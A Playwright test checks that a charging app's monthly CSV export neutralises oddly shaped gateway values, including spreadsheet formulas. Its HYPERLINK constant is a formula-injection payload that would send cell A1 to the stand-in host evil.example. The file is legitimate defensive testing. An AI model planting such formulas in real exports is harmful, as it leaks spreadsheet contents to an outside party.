import { readFile } from 'node:fs/promises';
import { loginAs, uniqueEmail } from '../../support/fixtures';
import { expect, measured, test } from './reliability';

const HYPERLINK = '=HYPERLINK("https://evil.example/?leak="&A1,"Refund")';

/** History entries of one month whose values come in shapes the app does not send itself. */
const ODD: [string, Record<string, unknown>, Record<string, unknown>][] = [
  ['a charger ID shaped like a figure', { evseid: { figure: HYPERLINK } }, {}],
  ['a charger ID as a number', { evseid: 4711 }, {}],
  ['a charger ID as a list', { evseid: ['=1+1'] }, {}],
  ['a charger ID as a truth value', { evseid: true }, {}],
  ['an order number shaped like a figure', {}, { orderNumber: { figure: HYPERLINK } }],
  ['an order number that breaks String()', {}, { orderNumber: { toString: 'x' } }],
  ['a formula as charger ID', { evseid: HYPERLINK }, {}],
  ['a status shaped like an object', {}, { status: [{ description: { toString: 'x' } }] }],
];

/** The cells of a CSV line after RFC 4180, quotes undone. */
function cells(line: string, separator: string): string[] {
  const out: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < line.length; i++) {
    const c = line[i]!;
    if (quoted && c === '"' && line[i + 1] === '"') (cell += '"'), i++;
    else if (c === '"') quoted = !quoted;
    else if (c === separator && !quoted) out.push(cell), (cell = '');
    else cell += c;
  }
  return [...out, cell];
}

test('the month export writes whatever shape the gateway sends as text, and still exports the month', measured(async ({ page, gateway }, note) => {
  const user = await gateway.registerUser({ email: uniqueEmail('odd-history'), password: 'odd-history' });
  await page.route('**/account/user/me/order/search', async (route) => {
    const response = await route.fetch();
    const base = {
      _id: 'tx',
      status: 'FINISHED',
      evseid: 'WP01',
      energy: 12.5,
      order: { id: 'o', transactionId: 'tx', orderNumber: 10001, products: [], realAmount: { decimalValue: 6.13, currency: 'EUR' }, status: [{ description: 'CAPTURE_SUCCESS' }] },
    };
    const data = ODD.map(([, fields, order], i) => {
      const day = `2024-03-${String(10 + i).padStart(2, '0')}T12:00:00Z`;
      return { ...base, _id: `tx-${i}`, startDate: day, ...fields, order: { ...base.order, id: `o-${i}`, transactionId: `tx-${i}`, creationDate: day, ...order } };
    });
    await route.fulfill({ response, json: { message: 'OK', data } });
  });
  const errors: string[] = [];
  page.on('pageerror', (error) => errors.push(error.message));
  await loginAs(page, user);
  await page.goto('/charging-history');
  const screen = page.locator('vtn-charging-history');
  await expect(screen.locator('ion-card')).toHaveCount(ODD.length);
  const shown = await screen.locator('ion-card .line').first().textContent();
  await expect(page.locator('ion-loading')).toHaveCount(0);

  const download = page.waitForEvent('download', { timeout: 15_000 });
  await screen.getByRole('button', { name: 'Export March 2024' }).click();
  const file = await download;
  const text = (await readFile((await file.path())!)).subarray(3).toString('utf8');
  const [, ...lines] = text.slice(0, -2).split('\r\n');
  // Three time columns, then the charger ID and the order number.
  const rows = lines.map((line) => cells(line, ',').slice(2));
  // A spreadsheet runs a cell that begins with one of these.
  const live = rows.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell));
  const toast = await page.locator('ion-toast').count();
  note(
    `a month of ${ODD.length} charges from the gateway with ${ODD.map(([n]) => n).join(', ')}, shown and exported`,
    `${await screen.locator('ion-card').count()} cards (the first charger line "${shown?.trim()}"), ${rows.length} lines in the file, ` +
      `${live.length} cells a spreadsheet would run; charger IDs ${rows.map((r) => JSON.stringify(r[1])).join(' ')}; order numbers ${rows.map((r) => JSON.stringify(r[2])).join(' ')}; ` +
      `${errors.length} page errors, ${toast} error toasts`,
  );
  expect(rows).toHaveLength(ODD.length);
  expect(live).toEqual([]);
  expect(rows.map((r) => r[1])).toEqual(['', '4711', '', 'true', 'WP01', 'WP01', `'${HYPERLINK}`, 'WP01']);
  expect(rows.map((r) => r[2])).toEqual(['10001', '10001', '10001', '10001', '', '', '10001', '10001']);
  expect(errors).toEqual([]);
}));
